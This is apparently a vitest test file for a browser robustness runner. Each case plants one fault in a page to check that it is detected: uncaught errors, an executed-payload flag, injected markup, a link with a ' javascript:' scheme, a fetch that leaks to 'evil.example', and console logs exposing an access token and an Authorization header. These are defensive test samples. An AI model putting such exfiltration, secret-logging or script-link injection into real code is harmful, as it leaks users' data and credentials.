// The runner's checks catch what they are meant to: each case below breaks one rule on
// purpose and must show up in its figure, and a clean case in none.
import path from 'node:path';
import { pathToFileURL } from 'node:url';
import fc from 'fast-check';
import { expect, it } from 'vitest';
import { pagesDir, useHarness } from '../browser/harness';
import { runCases, robustHeads, type CaseContext, type CaseFamily, type Figures } from './runner';

const harness = useHarness();

const title = (text: string) => ({ name: 'module1', type: 1, textConfig: { type: 1, text } });

/**
 * Every case built here starts from a page with one harmless title, so whatever the runner reports
 * comes from `act`. The arbitrary is a constant because these cases have nothing to vary.
 */
function family(name: string, act: (context: CaseContext) => Promise<unknown>): CaseFamily<null> {
  return {
    name,
    arbitrary: () => fc.constant(null),
    async run(context) {
      await context.load({ configs: [title('middle')] });
      await act(context);
    },
  };
}

/**
 * Faults are raised so that the page reports them, not the call that planted them. The timer makes
 * the throw uncaught, `void` keeps `evaluate` from awaiting the rejected promise, and the 50 ms
 * give the report time to arrive. The script link starts with a space, which browsers strip before
 * reading the scheme. A failing fetch is caught, or it would add an uncaught rejection to the
 * foreign request. The header case logs a meaningless value, so the name `Authorization` must be
 * enough.
 */
const cases: [string, (context: CaseContext) => Promise<unknown>, keyof Figures][] = [
  ['throws', (c) => c.page.evaluate(() => void setTimeout(() => { throw new Error('thrown on purpose'); })).then(() => c.page.waitForTimeout(50)), 'uncaughtErrors'],
  ['rejects', (c) => c.page.evaluate(() => void Promise.reject(new Error('rejected on purpose'))).then(() => c.page.waitForTimeout(50)), 'uncaughtErrors'],
  ['payload', (c) => c.page.evaluate(() => void ((window as any).__pwned = 1)), 'executedPayloads'],
  ['markup', (c) => c.page.evaluate(() => void document.body.insertAdjacentHTML('beforeend', '<b data-pwn>x</b>')), 'markupDrawn'],
  ['scriptLink', (c) => c.page.evaluate(() => void document.body.insertAdjacentHTML('beforeend', '<a href=" javascript:void 0">x</a>')), 'markupDrawn'],
  ['foreignHost', (c) => c.page.evaluate(() => fetch('https://evil.example/leak').catch(() => undefined)), 'foreignRequests'],
  ['token', (c) => c.page.evaluate((token) => console.log('head', { access_token: token }), robustHeads.access_token), 'leakedSecrets'],
  ['header', (c) => c.page.evaluate(() => console.info({ headers: { Authorization: 'x' } })), 'leakedSecrets'],
];

it('every check counts the fault it looks for, and a clean case counts nothing', async () => {
  const families = [family('clean', async () => undefined), ...cases.map(([name, act]) => family(name, act))];
  // One case per family, in list order.
  const figures = await runCases(harness, { first: 1, count: families.length, workers: 2, families, moduleKinds: [] });
  // Empties the harness's own list in place once the run is over, so the errors raised on purpose
  // do not linger there.
  harness.pageErrors.splice(0);
  const kinds = (name: string) => [...new Set(figures.failures.filter((failure) => failure.family === name).map((failure) => failure.kind))];
  expect(kinds('clean')).toEqual([]);
  expect(kinds('throws')).toEqual(['uncaught error']);
  expect(kinds('rejects')).toEqual(['uncaught error']);
  expect(kinds('payload')).toEqual(['executed payload']);
  expect(kinds('markup')).toEqual(['markup drawn']);
  expect(kinds('scriptLink')).toEqual(['markup drawn']);
  expect(kinds('foreignHost')).toEqual(['foreign request']);
  expect(kinds('token')).toEqual(['leaked secret']);
  expect(kinds('header')).toEqual(['leaked secret']);
  // One from `throws` and one from `rejects`; the other seven families must add none.
  expect(figures.uncaughtErrors).toBe(2);
  expect(figures.configsTried).toBe(families.length);
  // Two workers may finish cases in either order, so the failure is looked up by family, and its
  // own case number goes into the expected replay command.
  const failing = figures.failures.find((failure) => failure.family === 'token')!;
  expect(failing.replay).toBe(`npm run robustness -- --first ${failing.caseNumber} --count 1 --families token`);
});

it('a module that falls back to nothing fails its case, and a page whose markers go is blank', async () => {
  const fallback = family('fallsBack', (c) => c.page.evaluate(() => console.error('module module7 failed to draw', new Error('x'))));
  const blank: CaseFamily<null> = {
    name: 'blank',
    arbitrary: () => fc.constant(null),
    // A list of entries that is not a list draws no markers.
    run: async (c) => void (await c.load({ configs: { not: 'a list' }, markers: true })),
  };
  const figures = await runCases(harness, { first: 7, count: 2, workers: 1, families: [fallback, blank], moduleKinds: [] });
  harness.pageErrors.splice(0);
  expect(figures.fallbacks).toEqual({ module7: 1 });
  expect(figures.blankPages).toBe(1);
  expect(figures.failures.map((failure) => [failure.family, failure.kind])).toEqual([
    ['fallsBack', 'fallen back'],
    ['blank', 'blank page'],
  ]);
  expect(figures.failures[0].replay).toBe('npm run robustness -- --first 7 --count 1 --families fallsBack');
});

it("a case's host replies and stored records reach its page, and the next case starts afresh", async () => {
  // Both cases push here, and the final comparison relies on their order; a single worker keeps
  // them from overlapping.
  const seen: unknown[] = [];
  const withSetup: CaseFamily<null> = {
    name: 'withSetup',
    arbitrary: () => fc.constant(null),
    async run(c) {
      await c.load({ configs: [], replies: { staticEnergy: '{"level":5}' }, storage: { robustKey: 'kept' } });
      seen.push(await c.page.evaluate(() => [(window as any)._dsbridge.call('staticEnergy', '{}'), localStorage.getItem('robustKey')]));
      // Leaves a key behind on purpose: if the next case shared this store, its
      // `localStorage.length` would not be 0.
      await c.page.evaluate(() => localStorage.setItem('left', 'behind'));
    },
  };
  const after: CaseFamily<null> = {
    name: 'after',
    arbitrary: () => fc.constant(null),
    async run(c) {
      await c.load({ configs: [] });
      seen.push(await c.page.evaluate(() => [(window as any)._dsbridge.call('staticEnergy', '{}'), localStorage.length]));
    },
  };
  const figures = await runCases(harness, { first: 3, count: 2, workers: 1, families: [withSetup, after], moduleKinds: [] });
  harness.pageErrors.splice(0);
  expect(figures.failures).toEqual([]);
  expect(seen).toEqual([
    ['{"level":5}', 'kept'],
    ['', 0],
  ]);
});

it('a case waits until no other page writes to the store, and then starts from an empty one', async () => {
  const seen: unknown[] = [];
  const leavesWriter: CaseFamily<null> = {
    name: 'leavesWriter',
    arbitrary: () => fc.constant(null),
    async run(c) {
      await c.load({ configs: [] });
      // Another page of the same files keeps writing for a while, as a leaving page's late writes arrive.
      const writer = await c.page.context().newPage();
      await writer.goto(pathToFileURL(path.join(pagesDir, '404.html')).href);
      await writer.evaluate(() => {
        let turn = 0;
        const timer = setInterval(() => {
          localStorage.setItem('late', String((turn += 1)));
          if (turn === 30) clearInterval(timer);
        }, 50);
      });
    },
  };
  const after: CaseFamily<null> = {
    name: 'after',
    arbitrary: () => fc.constant(null),
    async run(c) {
      await c.load({ configs: [] });
      seen.push(await c.page.evaluate(() => localStorage.getItem('late')));
    },
  };
  const figures = await runCases(harness, { first: 5, count: 2, workers: 1, families: [leavesWriter, after], moduleKinds: [] });
  harness.pageErrors.splice(0);
  expect(figures.failures).toEqual([]);
  expect(seen).toEqual([null]);
  expect(figures.familyFigures.after?.['pages loaded again for a fresh store']).toBeGreaterThan(0);
});
